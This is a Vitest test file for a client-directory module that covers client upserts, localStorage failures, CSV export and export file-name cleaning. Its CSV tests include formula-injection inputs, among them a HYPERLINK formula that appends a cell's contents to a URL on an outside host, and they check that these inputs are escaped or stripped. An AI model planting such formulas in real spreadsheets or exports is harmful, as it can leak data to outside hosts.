import { beforeEach, describe, expect, it, vi } from 'vitest';
import {
  type ClientRecord,
  buildCSV,
  exportClientBLsCSV,
  exportClientsCSV,
  loadClients,
  saveClient,
  upsertClient,
} from '../../../src/dossiers/clients/client-directory';
import { setDialogHandler } from '../../../src/shell/dialogs';
import { signIn, store, stored } from './helpers';

beforeEach(() => {
  localStorage.clear();
  document.body.innerHTML = '<div id="toast-container"></div><section id="dash-clients"></section>';
});

describe('upsertClient', () => {
  const base: Partial<ClientRecord> = {
    id: 'cli-a',
    userId: 'u-1',
    company_name: 'Abc Sarl',
    nom: 'Abc Sarl',
    tax_id: 'CI-123',
    phone: '',
  };

  it('gives null and writes nothing without a name or a tax number', () => {
    expect(upsertClient('u-1', { phone: '01' }, { agent_nom: 'X' })).toBeNull();
    expect(localStorage.getItem('tq_clients')).toBeNull();
  });

  it.each([
    ['the tax number, whatever the name', { tax_id: ' ci-123 ', company_name: 'Autre Nom' }, {}],
    ['the name, ignoring case and blanks', { company_name: '  ABC SARL ' }, {}],
    ['a form value naming the client', {}, { client_nom: 'abc sarl' }],
  ])('finds the stored client by %s', (_label, data, values) => {
    store('clients', [{ ...base, userId: 'other' }, base]);
    const res = upsertClient('u-1', data, values);
    expect(res?.created).toBe(false);
    expect(res?.client.id).toBe('cli-a');
    expect(stored('clients')).toHaveLength(2);
  });

  it('completes only empty members and keeps the company name', () => {
    store('clients', [{ ...base, email: 'old@x.ci' }]);
    const res = upsertClient(
      'u-1',
      { tax_id: 'CI-123', company_name: 'Nouveau' },
      { telephone: '0707', email: 'new@x.ci' },
    );
    expect(res).toMatchObject({ created: false, updated: true });
    const [c] = stored<ClientRecord>('clients');
    expect(c).toMatchObject({
      company_name: 'Abc Sarl',
      nom: 'Nouveau',
      name: 'Nouveau',
      phone: '0707',
      tel: '0707',
      email: 'old@x.ci',
    });
  });

  it('reports no update when nothing was filled, yet rewrites the time', () => {
    store('clients', [{ ...base, updatedAt: '2020-01-01T00:00:00.000Z' }]);
    const res = upsertClient('u-1', { company_name: 'Abc Sarl' });
    expect(res).toMatchObject({ created: false, updated: false });
    expect(stored<ClientRecord>('clients')[0].updatedAt).not.toBe('2020-01-01T00:00:00.000Z');
  });

  it('creates a client with its placeholder copies from form values alone', () => {
    const res = upsertClient(
      'u-1',
      {},
      { societe_transit: 'Transit Lagune', agent_nom: 'Koffi', client_adresse: 'Zone 4' },
    );
    expect(res?.created).toBe(true);
    expect(res?.client).toMatchObject({
      userId: 'u-1',
      company_name: 'Transit Lagune',
      nom: 'Transit Lagune',
      client_nom: 'Transit Lagune',
      pour_compte: 'Transit Lagune',
      contact_name: 'Koffi',
      agent_nom: 'Koffi',
      address: 'Zone 4',
      client_adresse: 'Zone 4',
    });
    expect(res?.client.id).toMatch(/^cli-/);
    expect(res?.client.client_type).toBeUndefined();
  });

  it('creates a nameless client from a tax number alone', () => {
    expect(upsertClient('u-1', { tax_id: 'NIF-9' })?.client).toMatchObject({ company_name: '', tax_id: 'NIF-9' });
  });

  it('gives null when the store refuses the write', () => {
    const spy = vi.spyOn(Storage.prototype, 'setItem').mockImplementation(() => {
      throw new DOMException('denied', 'SecurityError');
    });
    expect(upsertClient('u-1', { company_name: 'X' })).toBeNull();
    spy.mockRestore();
  });
});

describe('CSV', () => {
  it('leaves the header bare, quotes every other value with inner quotes doubled, and starts with a BOM', () => {
    const csv = buildCSV([
      ['A', 'B'],
      ['Ets "Port" & Fils', 3],
      ['', 'x,y'],
    ]);
    expect(csv).toBe('\uFEFFA,B\n"Ets ""Port"" & Fils","3"\n"","x,y"');
  });

  it.each([
    ['=HYPERLINK("http://x.ci/?"&A1,"Ouvrir")', `"'=HYPERLINK(""http://x.ci/?""&A1,""Ouvrir"")"`],
    ['+2250707070707', `"'+2250707070707"`],
    ['-1+1', `"'-1+1"`],
    ['@SUM(A1:A9)', `"'@SUM(A1:A9)"`],
    ['\t=1', `"'\t=1"`],
    ['\r=1', `"'\r=1"`],
    ['Ets = Fils', '"Ets = Fils"'],
    ['', '""'],
  ])('writes %j so that no spreadsheet runs it', (value, cell) => {
    const csv = buildCSV([['Société'], [value]]);
    expect(csv).toBe(`\uFEFFSociété\n${cell}`);
  });

  it('exports the header alone when there is no client, and says so', () => {
    signIn();
    const blobs: Blob[] = [];
    vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => {
      blobs.push(b as Blob);
      return 'blob:x';
    });
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => {});
    exportClientsCSV();
    expect(blobs).toHaveLength(1);
    expect(document.querySelector('.toast-text')?.textContent).toBe('Export CSV téléchargé (0 clients)');
  });
  it("names a client's BL export without the characters file systems refuse", () => {
    signIn();
    store('clients', [{ id: 'cli-q', userId: 'u-1', company_name: 'Ets  Kouassi / Fils "Port"' }]);
    const names: string[] = [];
    vi.spyOn(URL, 'createObjectURL').mockReturnValue('blob:x');
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      names.push(this.download);
    });
    exportClientBLsCSV('cli-q');
    expect(names).toEqual([expect.stringMatching(/^bls-Ets-Kouassi---Fils--Port--\d{4}-\d{2}-\d{2}\.csv$/)]);
  });

  it.each([
    ['=HYPERLINK("x")', /^bls-HYPERLINK\(-x-\)-\d{4}-\d{2}-\d{2}\.csv$/],
    ['+Ets @Port', /^bls-Ets-Port-\d{4}-\d{2}-\d{2}\.csv$/],
    ['-\tEts', /^bls-Ets-\d{4}-\d{2}-\d{2}\.csv$/],
    ['==', /^bls-client-\d{4}-\d{2}-\d{2}\.csv$/],
  ])("cleans a client's BL export name of formula characters: %j", (name, pattern) => {
    signIn();
    store('clients', [{ id: 'cli-f', userId: 'u-1', company_name: name }]);
    const names: string[] = [];
    vi.spyOn(URL, 'createObjectURL').mockReturnValue('blob:x');
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      names.push(this.download);
    });
    exportClientBLsCSV('cli-f');
    expect(names).toEqual([expect.stringMatching(pattern)]);
  });
});

describe('the client tab', () => {
  it('sorts clients with BLs by their latest BL, then the others by name', () => {
    signIn();
    store('clients', [
      { id: 'c1', userId: 'u-1', company_name: 'Zeta' },
      { id: 'c2', userId: 'u-1', company_name: 'Alpha' },
      { id: 'c3', userId: 'u-1', company_name: 'Old BL' },
      { id: 'c4', userId: 'u-1', company_name: 'New BL' },
      { id: 'c5', userId: 'u-2', company_name: 'Someone else' },
    ]);
    store('processed_bls', [
      { id: 'b1', userId: 'u-1', clientId: 'c3', createdAt: '2025-01-01T00:00:00.000Z' },
      { id: 'b2', userId: 'u-1', clientId: 'c4', createdAt: '2025-03-01T00:00:00.000Z' },
    ]);
    loadClients();
    const names = [...document.querySelectorAll('#clients-list .client-card strong')].map((e) => e.textContent);
    expect(names).toEqual(['New BL', 'Old BL', 'Alpha', 'Zeta']);
    expect(document.getElementById('clients-stats-bar')?.textContent).toBe('4 clients enregistrés · 2 BLs archivés');
  });

  it('keeps the typed values and announces nothing when the store refuses a new client', () => {
    signIn();
    loadClients();
    (document.getElementById('cli-nom') as HTMLInputElement).value = 'Ets Kouassi';
    const spy = vi.spyOn(Storage.prototype, 'setItem').mockImplementation((key) => {
      if (key === 'tq_clients') throw new DOMException('full', 'QuotaExceededError');
    });
    saveClient();
    spy.mockRestore();
    expect((document.getElementById('cli-nom') as HTMLInputElement).value).toBe('Ets Kouassi');
    const toasts = [...document.querySelectorAll('.toast-text')].map((t) => t.textContent);
    expect(toasts).toEqual(['⚠️ Stockage local plein. Supprimez des documents anciens.']);
  });

  it('refuses a client without a name, with the message of its type', () => {
    signIn();
    loadClients();
    const alerts: string[] = [];
    setDialogHandler({ alert: (m) => alerts.push(m), confirm: () => true, prompt: () => null });
    (document.getElementById('cli-type') as HTMLSelectElement).value = 'physique';
    saveClient();
    setDialogHandler(null);
    expect(alerts).toEqual(['Le nom du client est obligatoire.']);
    expect(stored('clients')).toEqual([]);
  });
});
